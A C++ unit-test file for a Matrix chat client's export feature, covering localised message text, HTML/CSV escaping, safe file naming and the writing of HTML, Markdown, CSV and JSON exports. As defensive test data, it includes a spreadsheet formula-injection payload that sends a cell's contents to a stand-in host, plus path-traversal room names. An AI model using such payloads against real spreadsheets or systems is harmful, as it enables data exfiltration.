#include "core/export/chat_export.h"

#include <gtest/gtest.h>

#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QTimeZone>

#include "base/files.h"
#include "matrix/event.h"

namespace ostrel::test {
namespace {

qint64 at(int day, int hour, int minute, int second = 0, int millisecond = 0) {
    return QDateTime(QDate(2024, 3, day), QTime(hour, minute, second, millisecond)).toMSecsSinceEpoch();
}

const QDateTime kNow(QDate(2024, 3, 6), QTime(9, 5, 7, 250));

ExportMessage message(QString id, qint64 timestamp, QString sender, QString body, bool own = false) {
    return {.id = id,
            .senderId = "@" + sender.toLower() + ":x",
            .senderName = sender,
            .timestamp = timestamp,
            .type = "m.room.message",
            .messageType = "m.text",
            .body = body,
            .isOwn = own};
}

// Newest first, over two days, with text that each format must escape.
const QList<ExportMessage> kMessages{
    message("$3", at(6, 8, 30), "Me", "Photo \u00b7 a \"quote\", & more", true),
    message("$2", at(5, 14, 1, 2, 123), "Ann", "<b>hi</b> it's"),
    message("$1", at(5, 9, 0), "Bob", "line one\rline two"),
};

QByteArray contentOf(const QString& path) {
    QFile file(path);
    EXPECT_TRUE(file.open(QIODevice::ReadOnly)) << path.toStdString();
    return file.readAll();
}

TEST(ExportBody, EachKindOfEventHasItsLine) {
    struct Case {
        ExportBodyInput input;
        QString english;
        QString german;
    };
    const Case cases[] = {
        {{.type = "m.room.message", .messageType = "m.text", .body = "hi", .redacted = true},
         "Message deleted",
         "Nachricht gelöscht"},
        {{.type = "m.room.encrypted", .messageType = "m.text"},
         "Encrypted message",
         "Verschlüsselte Nachricht"},
        {{.type = "m.sticker", .messageType = "m.sticker", .body = "cat"}, "Sticker", "Sticker"},
        {{.type = "m.room.member", .messageType = "m.text", .body = " Ann\njoined "},
         "Ann joined",
         "Ann joined"},
        {{.type = "m.reaction", .messageType = "m.text"},
         "Unsupported event",
         "Nicht unterstütztes Ereignis"},
        {{.type = "m.room.message", .messageType = "m.image", .body = "a.png"}, "Photo", "Foto"},
        {{.type = "m.room.message", .messageType = "m.image", .caption = " look\nhere "},
         "Photo \u00b7 look here",
         "Foto \u00b7 look here"},
        {{.type = "m.room.message", .messageType = "m.video", .caption = "v"},
         "Video \u00b7 v",
         "Video \u00b7 v"},
        {{.type = "m.room.message", .messageType = "m.audio"}, "Audio message", "Sprachnachricht"},
        {{.type = "m.room.message",
          .messageType = "m.file",
          .body = "b.pdf",
          .caption = "the plan",
          .filename = "a.pdf"},
         "File \u00b7 the plan",
         "Datei \u00b7 the plan"},
        {{.type = "m.room.message", .messageType = "m.file", .body = "b.pdf", .filename = "a.pdf"},
         "File \u00b7 a.pdf",
         "Datei \u00b7 a.pdf"},
        {{.type = "m.room.message", .messageType = "m.file", .body = "b.pdf"},
         "File \u00b7 b.pdf",
         "Datei \u00b7 b.pdf"},
        // An empty file name counts as a name, so the body is not used.
        {{.type = "m.room.message", .messageType = "m.file", .body = "b.pdf", .filename = ""},
         "File",
         "Datei"},
        {{.type = "m.room.message", .messageType = "m.location", .body = "geo"}, "Location", "Standort"},
        {{.type = "m.room.message", .messageType = "m.bad.encrypted"},
         "Could not decrypt message",
         "Nachricht nicht entschlüsselbar"},
        {{.type = "m.room.message", .messageType = "m.notice", .body = "a\r\nb"}, "a\r b", "a\r b"},
        {{.type = "m.room.message", .messageType = "m.text", .body = " \n "},
         "Unsupported message",
         "Nicht unterstützte Nachricht"},
    };
    for (const Case& test : cases) {
        EXPECT_EQ(exportBodyFor(test.input, StringsEn), test.english) << test.english.toStdString();
        EXPECT_EQ(exportBodyFor(test.input, StringsDe), test.german) << test.german.toStdString();
    }
}

TEST(ExportMessage, ReadsAnEventAndFallsBackToTheSenderId) {
    auto event = matrix::Event::fromJson(Json::parse(R"({"type": "m.room.message", "sender": "@me:x",
        "event_id": "$e", "origin_server_ts": 1700000000000,
        "content": {"msgtype": "m.image", "body": "cat.png", "filename": "cat.png", "url": "mxc://x/y"}})"),
                                         matrix::RoomId("!r:x"));
    ASSERT_TRUE(event);
    const ExportMessage exported = ExportMessage::fromEvent(*event, {}, "@me:x", StringsEn);
    EXPECT_EQ(exported, (ExportMessage{.id = "$e",
                                       .senderId = "@me:x",
                                       .senderName = "@me:x",
                                       .timestamp = 1700000000000,
                                       .type = "m.room.message",
                                       .messageType = "m.image",
                                       .body = "Photo",
                                       .isOwn = true}));
    EXPECT_EQ(
        exported.toJson().serialize(),
        R"({"id":"$e","senderId":"@me:x","senderName":"@me:x","timestamp":1700000000000,)"
        R"("type":"m.room.message","messageType":"m.image","body":"Photo","redacted":false,"isOwn":true})");
}

TEST(ExportEscaping, HtmlAndCsv) {
    EXPECT_EQ(htmlEscape(R"(&lt; <a href="x">'</a>)"),
              "&amp;lt; &lt;a href=&quot;x&quot;&gt;&#39;&lt;/a&gt;");
    const std::pair<QString, QString> csv[] = {
        {"plain text", "plain text"}, {"a,b", "\"a,b\""},   {"say \"hi\"", "\"say \"\"hi\"\"\""},
        {"a\nb", "\"a\nb\""},         {"a\rb", "\"a\rb\""}, {"", ""},
    };
    for (const auto& [value, escaped] : csv) EXPECT_EQ(csvEscape(value), escaped) << value.toStdString();
}

TEST(ExportFileName, ANameThatAnyMemberMaySetStaysOneSafeName) {
    const QString emoji = QStringLiteral("\U0001F600");
    const std::pair<QString, QString> cases[] = {
        {"Team: a/b\\c*?\"<>|", "Team_ a_b_c______"},
        {"..", "chat"},
        {"  ", "chat"},
        {"CON", "_CON"},
        {"lpt1.txt", "_lpt1.txt"},
        {QStringLiteral("bell\u0007"), "bell_"},
        {"trailing dot.", "trailing dot"},
        // 79 units and an emoji of two: the emoji is dropped whole.
        {QString(79, u'a') + emoji, QString(79, u'a')},
        {QString(78, u'a') + emoji + "b", QString(78, u'a') + emoji},
        {QString(79, u'a') + " b", QString(79, u'a')},
    };
    for (const auto& [name, safe] : cases) EXPECT_EQ(exportFileName(name), safe) << name.toStdString();
}

TEST(ExportWriters, HtmlIsWrittenAsSpecified) {
    const QString expected = QStringLiteral(
        "<!DOCTYPE html>\n"
        "<html lang=\"en\">\n"
        "<head>\n"
        "<meta charset=\"utf-8\">\n"
        "<title>A &amp; B — Ostrel export</title>\n"
        "<style>\n"
        "body{background:#141b2d;color:#e7ebf4;font-family:system-ui,sans-serif;max-width:760px;margin:0 "
        "auto;"
        "padding:24px 16px;}\n"
        "h1{font-size:22px;margin:0 0 4px;}\n"
        ".count{color:#93a1c0;font-size:13px;margin-bottom:20px;}\n"
        ".date{color:#93a1c0;text-align:center;margin:20px 0 8px;font-size:13px;}\n"
        ".msg{padding:6px 10px;border-radius:10px;margin:2px 0;}\n"
        ".msg.own{background:#1e2942;}\n"
        ".msg:not(.own){background:#1a2337;}\n"
        ".time{color:#8ab4ff;font-size:12px;margin-right:8px;}\n"
        ".sender{color:#8ab4ff;font-weight:600;margin-right:8px;}\n"
        "</style>\n"
        "</head>\n"
        "<body>\n"
        "<h1>A &amp; B</h1>\n"
        "<p class=\"count\">3 messages · exported 6 Mar 2024 09:05</p>\n"
        "<div class=\"date\">— 6 Mar 2024 —</div>\n"
        "<div class=\"msg own\"><span class=\"time\">08:30</span><span class=\"sender\">Me</span>"
        "Photo · a &quot;quote&quot;, &amp; more</div>\n"
        "<div class=\"date\">— 5 Mar 2024 —</div>\n"
        "<div class=\"msg\"><span class=\"time\">14:01</span><span class=\"sender\">Ann</span>"
        "&lt;b&gt;hi&lt;/b&gt; it&#39;s</div>\n"
        "<div class=\"msg\"><span class=\"time\">09:00</span><span class=\"sender\">Bob</span>"
        "line one\rline two</div>\n"
        "</body>\n"
        "</html>\n");
    EXPECT_EQ(buildChatHtml(kMessages, "A & B", kNow, StringsEn), expected);
}

TEST(ExportWriters, MarkdownInTheLanguageOfTheExport) {
    EXPECT_EQ(buildChatMarkdown(kMessages, "A & B", kNow, StringsEn),
              "# A & B\n"
              "\n"
              "3 messages · exported 6 Mar 2024 09:05\n"
              "\n"
              "## — 6 Mar 2024 —\n"
              "**Me** _(08:30)_: Photo · a \"quote\", & more\n"
              "\n"
              "## — 5 Mar 2024 —\n"
              "**Ann** _(14:01)_: <b>hi</b> it's\n"
              "**Bob** _(09:00)_: line one\rline two\n");
    const QString german = buildChatMarkdown(kMessages.first(1), "R", kNow, StringsDe);
    EXPECT_EQ(german,
              "# R\n\n1 messages · exported 6 März 2024 09:05\n\n## — 6 März 2024 —\n"
              "**Me** _(08:30)_: Photo · a \"quote\", & more\n");
    EXPECT_EQ(buildChatMarkdown({}, "Empty", kNow, StringsEn),
              "# Empty\n\n0 messages · exported 6 Mar 2024 09:05\n");

    QList<ExportMessage> withJoin = kMessages;
    withJoin.append({.id = "$join",
                     .senderId = "@bob:x",
                     .senderName = "Bob",
                     .timestamp = kMessages.last().timestamp,
                     .type = "m.room.member",
                     .messageType = "m.text",
                     .body = "Bob joined",
                     .isStateChange = true});
    const QString joined = buildChatMarkdown(withJoin, "A & B", kNow, StringsEn);
    EXPECT_TRUE(joined.startsWith("# A & B\n\n3 messages · ")) << "a join is listed, and is no message";
    EXPECT_TRUE(joined.endsWith("**Bob** _(09:00)_: Bob joined\n")) << joined.toStdString();
}

TEST(ExportWriters, CsvQuotesWhatNeedsIt) {
    EXPECT_EQ(buildChatCsv(kMessages),
              "timestamp,senderName,senderId,text,isOwn\n"
              "2024-03-06T08:30:00.000,Me,@me:x,\"Photo · a \"\"quote\"\", & more\",true\n"
              "2024-03-05T14:01:02.123,Ann,@ann:x,<b>hi</b> it's,false\n"
              "2024-03-05T09:00:00.000,Bob,@bob:x,\"line one\rline two\",false\n");
    EXPECT_EQ(buildChatCsv({}), "timestamp,senderName,senderId,text,isOwn\n");
}

TEST(ExportWriters, CsvHandsASpreadsheetNoFormula) {
    const auto line = [](const QString& name, const QString& body) {
        const ExportMessage message{.senderId = "@ann:x", .senderName = name, .timestamp = 0, .body = body};
        return buildChatCsv({message}).section(u'\n', 1, 1).section(u',', 1);
    };
    EXPECT_EQ(line("=cmd", R"(=HYPERLINK("https://x.example/?"&D2,"open"))"),
              R"x('=cmd,@ann:x,"'=HYPERLINK(""https://x.example/?""&D2,""open"")",false)x");
    const std::pair<QString, QString> cases[] = {
        {"+1", "'+1"}, {"-1", "'-1"}, {"@all", "'@all"}, {"\tx", "'\tx"}, {"a=b", "a=b"}, {"", ""},
    };
    for (const auto& [body, written] : cases)
        EXPECT_EQ(line("Ann", body), "Ann,@ann:x," + written + ",false") << body.toStdString();
}

TEST(ExportWriters, TimesAreLocalAcrossAChangeOfTheClock) {
    const QByteArray zone = qgetenv("TZ");
    qputenv("TZ", "Europe/Berlin");
    // The clocks went forward at 01:00 UTC on 29 March 2026 and back at 01:00 UTC on 25 October.
    QList<ExportMessage> messages;
    for (const QDateTime& utc : {QDateTime(QDate(2026, 10, 25), QTime(1, 0), QTimeZone::utc()),
                                 QDateTime(QDate(2026, 10, 25), QTime(0, 59, 59, 999), QTimeZone::utc()),
                                 QDateTime(QDate(2026, 3, 29), QTime(1, 0), QTimeZone::utc()),
                                 QDateTime(QDate(2026, 3, 29), QTime(0, 59, 59, 999), QTimeZone::utc())})
        messages.append(message("$x", utc.toMSecsSinceEpoch(), "Ann", "hi"));
    const QString csv = buildChatCsv(messages);
    const QString markdown = buildChatMarkdown(messages, "Clock", kNow, StringsEn);
    zone.isNull() ? qunsetenv("TZ") : qputenv("TZ", zone);
    EXPECT_EQ(csv,
              "timestamp,senderName,senderId,text,isOwn\n"
              "2026-10-25T02:00:00.000,Ann,@ann:x,hi,false\n"
              "2026-10-25T02:59:59.999,Ann,@ann:x,hi,false\n"
              "2026-03-29T03:00:00.000,Ann,@ann:x,hi,false\n"
              "2026-03-29T01:59:59.999,Ann,@ann:x,hi,false\n");
    EXPECT_TRUE(markdown.contains("## \u2014 25 Oct 2026") && markdown.contains("## \u2014 29 Mar 2026"))
        << markdown.toStdString();
}

TEST(ExportWriters, JsonKeepsItsKeysInOrderWithTwoBlanksOfIndent) {
    EXPECT_EQ(buildChatJson(kNow, kMessages.first(1), "!r:x", "A & B"),
              "{\n"
              "  \"roomName\": \"A & B\",\n"
              "  \"roomId\": \"!r:x\",\n"
              "  \"exportedAt\": \"2024-03-06T09:05:07.250\",\n"
              "  \"messageCount\": 1,\n"
              "  \"messages\": [\n"
              "    {\n"
              "      \"id\": \"$3\",\n"
              "      \"senderId\": \"@me:x\",\n"
              "      \"senderName\": \"Me\",\n"
              "      \"timestamp\": " +
                  QByteArray::number(at(6, 8, 30)) +
                  ",\n"
                  "      \"type\": \"m.room.message\",\n"
                  "      \"messageType\": \"m.text\",\n"
                  "      \"body\": \"Photo · a \\\"quote\\\", & more\",\n"
                  "      \"redacted\": false,\n"
                  "      \"isOwn\": true\n"
                  "    }\n"
                  "  ]\n"
                  "}");
    EXPECT_EQ(
        buildChatJson(kNow, {}, "!r:x", "R"),
        "{\n  \"roomName\": \"R\",\n  \"roomId\": \"!r:x\",\n  \"exportedAt\": \"2024-03-06T09:05:07.250\",\n"
        "  \"messageCount\": 0,\n  \"messages\": []\n}");
    // Written as it goes, it reads as the tree of the same values would.
    EXPECT_EQ(buildChatJson(kNow, kMessages, "!r:x", "R"),
              Json::object({{"roomName", "R"},
                            {"roomId", "!r:x"},
                            {"exportedAt", "2024-03-06T09:05:07.250"},
                            {"messageCount", kMessages.size()},
                            {"messages", Json::arrayOf(kMessages)}})
                  .serializeIndented());
    EXPECT_EQ(
        Json::object({{"a", Json::object()}, {"b", Json::array({1, 2.5, nullptr})}}).serializeIndented(),
        "{\n  \"a\": {},\n  \"b\": [\n    1,\n    2.5E0,\n    null\n  ]\n}");
}

class ExportFiles : public ::testing::Test {
protected:
    ExportRequest request(QList<ExportFormat> formats, QString roomName = "Team") const {
        return {.formats = formats,
                .messages = kMessages,
                .roomId = "!r:x",
                .roomName = roomName,
                .folder = _dir.filePath("exports/new"),
                .now = kNow,
                .strings = StringsEn};
    }

    QStringList filesIn(const QString& folder) const {
        return QDir(folder).entryList(QDir::Files | QDir::Hidden | QDir::NoDotAndDotDot, QDir::Name);
    }

    QTemporaryDir _dir;
};

TEST_F(ExportFiles, WritesEachFormatIntoANewFolderAndNumbersASecondExportOfTheMinute) {
    const auto all =
        request({ExportFormat::csv, ExportFormat::markdown, ExportFormat::json, ExportFormat::html});
    const QString first = writeExportFiles(all);
    EXPECT_EQ(first, QDir(all.folder).filePath("Team 2024-03-06 0905.html"));
    EXPECT_EQ(contentOf(first), buildChatHtml(kMessages, "Team", kNow, StringsEn).toUtf8());
    EXPECT_EQ(contentOf(QDir(all.folder).filePath("Team 2024-03-06 0905.csv")),
              buildChatCsv(kMessages).toUtf8());
    EXPECT_EQ(contentOf(QDir(all.folder).filePath("Team 2024-03-06 0905.json")),
              buildChatJson(kNow, kMessages, "!r:x", "Team"));

    EXPECT_EQ(writeExportFiles(all), QDir(all.folder).filePath("Team 2024-03-06 0905 (1).html"));
    EXPECT_EQ(writeExportFiles(request({ExportFormat::csv, ExportFormat::markdown})),
              QDir(all.folder).filePath("Team 2024-03-06 0905 (2).md"));
    EXPECT_EQ(filesIn(all.folder).size(), 10);
}

TEST_F(ExportFiles, AfterFiftyNamesTheTimeInMillisecondsNamesTheFile) {
    const auto csv = request({ExportFormat::csv});
    for (int i = 0; i < 50; ++i) writeExportFiles(csv);
    EXPECT_EQ(writeExportFiles(csv),
              QDir(csv.folder)
                  .filePath("Team 2024-03-06 0905 " + QString::number(kNow.toMSecsSinceEpoch()) + ".csv"));
    EXPECT_THROW(writeExportFiles(csv), FileError) << "the last name is not checked, and nothing is replaced";
}

TEST_F(ExportFiles, HostileRoomNamesStayInsideTheFolder) {
    for (const QString& name : {QStringLiteral(".."), QStringLiteral("../../x"), QStringLiteral("CON"),
                                QStringLiteral("a\u0007b")}) {
        const QString path = writeExportFiles(request({ExportFormat::json}, name));
        EXPECT_EQ(QFileInfo(path).absolutePath(), QDir(request({}).folder).absolutePath())
            << path.toStdString();
    }
    EXPECT_EQ(filesIn(request({}).folder),
              (QStringList{".._.._x 2024-03-06 0905.json", "_CON 2024-03-06 0905.json",
                           "a_b 2024-03-06 0905.json", "chat 2024-03-06 0905.json"}));
    EXPECT_EQ(filesIn(_dir.path()), QStringList());
}

TEST_F(ExportFiles, NoFormatIsAnError) {
    EXPECT_THROW(writeExportFiles(request({})), ExportError);
    EXPECT_FALSE(QFileInfo::exists(request({}).folder));
}

}  // namespace
}  // namespace ostrel::test
